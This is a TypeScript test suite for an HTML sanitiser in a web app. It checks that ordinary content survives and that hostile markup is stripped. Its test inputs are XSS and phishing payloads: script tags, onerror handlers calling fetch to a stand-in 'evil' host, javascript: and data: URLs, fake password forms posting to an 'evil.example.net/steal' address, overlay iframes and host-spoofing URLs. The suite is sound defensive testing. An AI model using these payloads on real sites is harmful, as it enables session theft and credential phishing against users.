import { describe, expect, it } from 'vitest';
import { createTrusted, defuseHandlers, FRAME_SANDBOX, trusted } from '@/filters/trusted';
import { browserLikeWindow } from '../helpers/browserLikeWindow';

const win = browserLikeWindow('https://app.example.org/index.html');
const VIDEO_HOSTS = ['video.example.org'];
const sanitise = createTrusted(win);
const filter = (html: unknown) => sanitise(html, VIDEO_HOSTS);

/** The filtered markup, parsed back for checks that do not hang on attribute order. */
function parsed(html: string) {
  const div = win.document.createElement('div');
  div.innerHTML = filter(html);
  return div;
}

describe('trusted keeps what content uses', () => {
  it.each([
    ['inline styles and classes', '<p class="intro big" style="color: red; font-size: 18px">Bonjour</p>'],
    ['headings, lists, tables', '<h2>1. Objet</h2><ul><li>accès</li></ul><table><tbody><tr><td>a</td></tr></tbody></table>'],
    ['a data image', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="schéma">'],
    ['an https image', '<img src="https://cdn.example.org/a.png" alt="">'],
  ])('%s', (_label, html) => {
    expect(filter(html)).toBe(html);
  });

  it('keeps the player of a configured video host with its sizes, sandboxed', () => {
    const frame = parsed('<iframe src="https://video.example.org/embed/42" width="560" height="315" allowfullscreen frameborder="0"></iframe>').querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe('https://video.example.org/embed/42');
    expect(frame.getAttribute('width')).toBe('560');
    expect(frame.hasAttribute('allowfullscreen')).toBe(true);
    expect(frame.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
    expect(FRAME_SANDBOX).not.toMatch(/top-navigation|forms|modals/);
    // A scheme-relative frame loads over the page's https.
    expect(parsed('<iframe src="//video.example.org/embed/1"></iframe>').querySelector('iframe')).not.toBeNull();
    // A sandbox of the markup's own is replaced by the app's.
    expect(parsed('<iframe src="https://video.example.org/e/1" sandbox="allow-top-navigation allow-forms"></iframe>').querySelector('iframe')!.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
  });

  it('frames nothing without configured video hosts', () => {
    expect(sanitise('<iframe src="https://video.example.org/embed/42"></iframe>')).toBe('');
  });

  it('keeps the inline styles and the structure around what it removes', () => {
    const div = parsed('<div class="card" style="padding: 4px"><h2>Titre</h2><p style="color: red">Avant</p><form action="https://evil.example.net/"><p>Votre mot de passe</p><input type="password" name="p"><button>OK</button></form><p>Après</p></div>');
    expect(div.querySelector('.card')?.getAttribute('style')).toBe('padding: 4px');
    expect(div.querySelector('h2')?.textContent).toBe('Titre');
    expect(div.querySelector('p')?.getAttribute('style')).toBe('color: red');
    expect(div.querySelector('form, input, button')).toBeNull();
    // The form goes with what it asked for.
    expect([...div.querySelectorAll('p')].map((p) => p.textContent)).toEqual(['Avant', 'Après']);
  });

  it('opens web links outside the app without a handle on it', () => {
    const a = parsed('<a href="https://example.org/contact">notre service</a>').querySelector('a')!;
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
    const tel = parsed('<a href="tel:+33100000000">appeler</a>').querySelector('a')!;
    expect(tel.getAttribute('href')).toBe('tel:+33100000000');
    expect(tel.hasAttribute('target')).toBe(false);
    const own = parsed('<a href="#/app/faq" target="_self">FAQ</a>').querySelector('a')!;
    expect(own.getAttribute('rel')).toBe('noopener noreferrer');
  });
});

describe('trusted markup stays inside its block', () => {
  it('turns a full-screen fixed link into an ordinary inline one', () => {
    const a = parsed('<a href="https://evil.example.net/login" style="position:fixed;inset:0;z-index:2147483647;transform:none;background:#fff">Votre session a expiré</a>').querySelector('a')!;
    expect(a.getAttribute('style')).toBe('background-color: #fff');
    expect(a.getAttribute('href')).toBe('https://evil.example.net/login');
    expect(parsed('<p style="position:absolute;top:0">x</p>').querySelector('p')!.hasAttribute('style')).toBe(false);
  });

  it('drops the app’s own classes, which would make it a pop-up or a veil, and keeps the content’s', () => {
    const div = parsed('<a class="zo-popup-layer zo-popup-veil note" href="https://evil.example.net/">x</a><div class="zo-popup"><p class="zo-shell-bar">y</p></div><span class="zo-alert-flag zo-alert-flag--red">🚩</span>');
    expect(div.querySelector('a')!.getAttribute('class')).toBe('note');
    expect(div.querySelector('div')!.hasAttribute('class')).toBe(false);
    expect(div.querySelector('p')!.hasAttribute('class')).toBe(false);
    expect(div.querySelector('span')!.getAttribute('class')).toBe('zo-alert-flag zo-alert-flag--red');
  });
});

describe('trusted removes what could run', () => {
  it.each([
    ['a script element', '<p>a</p><script>sessionStorage.getItem("currentDeviceKey")</script>', /script/i],
    ['an event attribute', '<img src="x.png" onerror="fetch(\'//evil\')">', /onerror/i],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', /javascript/i],
    ['a javascript: link with a line break', '<a href="java\nscript:alert(1)">x</a>', /script:/i],
    ['a javascript: frame', '<iframe src="javascript:alert(1)"></iframe>', /iframe/i],
    ['an http frame', '<iframe src="http://video.example.org/embed/1"></iframe>', /iframe/i],
    ['a data frame', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>', /iframe/i],
    ['a frame without address', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', /iframe|srcdoc/i],
    ['a data link', '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>', /data:/i],
    ['an svg with a handler', '<svg><a xlink:href="javascript:alert(1)"><circle onload="alert(1)"></circle></a></svg>', /javascript|onload/i],
    ['an object', '<object data="evil.swf"></object>', /object/i],
    ['a base element', '<base href="https://evil.example.net/">', /base/i],
    // What a fake sign-in is built from.
    ['a form with a password field', '<form action="https://evil.example.net/steal" method="post"><input type="password" name="pin"><button type="submit">Valider</button></form>', /form|input|button|evil/i],
    ['a lone input', '<p>PIN : <input name="pin" autofocus></p>', /input/i],
    ['a text area', '<textarea name="message">x</textarea>', /textarea/i],
    ['a choice list', '<select name="s"><option>a</option><optgroup label="g"></optgroup></select>', /select|option/i],
    ['a style element after text', '<p>Bonjour</p><style>body{visibility:hidden} .x{background:url(https://evil.example.net/)}</style>', /style|evil/i],
    ['a style element first', '<style>*{display:none}</style><p>x</p>', /style|display/i],
    ['a button with a form action', '<button formaction="https://evil.example.net/">x</button>', /button|formaction/i],
    ['a frame of another host', '<iframe src="https://evil.example.net/login"></iframe>', /iframe|evil/i],
    ['a full-screen frame of another host', '<iframe src="https://phish.example.net/" style="position:fixed;inset:0;width:100%;height:100%;z-index:9999"></iframe>', /iframe|phish/i],
    ['a frame of a host that ends like a video host', '<iframe src="https://video.example.org.evil.example.net/e/1"></iframe>', /iframe/i],
    ['a frame of a video host over http', '<iframe src="http://video.example.org/e/1"></iframe>', /iframe/i],
    ['a frame of a video host with credentials in the address', '<iframe src="https://video.example.org@evil.example.net/e/1"></iframe>', /iframe/i],
    ['a link element', '<link rel="stylesheet" href="https://evil.example.net/x.css">', /link|evil/i],
    ['a refresh meta element', '<meta http-equiv="refresh" content="0;url=https://evil.example.net/">', /meta|refresh/i],
  ])('%s', (_label, html, forbidden) => {
    expect(filter(html)).not.toMatch(forbidden);
  });

  it('keeps the text around what it removes', () => {
    expect(filter('<p>avant<script>alert(1)</script> après</p>')).toBe('<p>avant après</p>');
  });
});

describe('inline handlers and base elements are renamed before any parse', () => {
  it.each([
    ['<img src="x" onerror="a()">', '<img src="x" x-onerror="a()">'],
    ['<svg/onload=a()>', '<svg/x-onload=a()>'],
    ['<BASE href="https://evil.example.net/">', '<x-base href="https://evil.example.net/">'],
    ['<img src="x"onerror="a()" ONMOUSEOVER = b()>', '<img src="x"x-onerror="a()" x-onMOUSEOVER = b()>'],
    // Text is left as it is, and so are values that hold "on" after a blank or a slash.
    ['<p>Click on=here</p><a title="x" href="#on=1">one</a>', '<p>Click on=here</p><a title="x" href="#on=1">one</a>'],
    ['<a href="https://h.example/online=1" title="Réunion on=lundi">r</a>', '<a href="https://h.example/online=1" title="Réunion on=lundi">r</a>'],
    ['<img src="https://h.example/only=1.png" alt=\'a /on=b\'>', '<img src="https://h.example/only=1.png" alt=\'a /on=b\'>'],
    ['<a href=https://h.example/online=1 onclick=a()>r</a>', '<a href=https://h.example/online=1 x-onclick=a()>r</a>'],
    ['<a title="a > b" onclick="a()">r</a>', '<a title="a > b" x-onclick="a()">r</a>'],
  ])('%s', (html, defused) => {
    expect(defuseHandlers(html)).toBe(defused);
    const left = parsed(html);
    expect([...left.querySelectorAll('*')].flatMap((el) => el.getAttributeNames()).filter((n) => /^(x-)?on/i.test(n))).toEqual([]);
    expect(left.querySelector('base, x-base')).toBeNull();
  });
});

describe('trusted with odd input', () => {
  it.each([
    [undefined, ''],
    [null, ''],
    [{ html: '<b>x</b>' }, ''],
    [42, '42'],
    ['', ''],
    ['texte simple', 'texte simple'],
  ])('%j → %j', (input, expected) => {
    expect(filter(input)).toBe(expected);
  });

  it('without a DOM, gives the text escaped rather than raw', () => {
    expect(trusted('<img src=x onerror=alert(1)>')).toBe('&lt;img src=x onerror=alert(1)&gt;');
  });
});
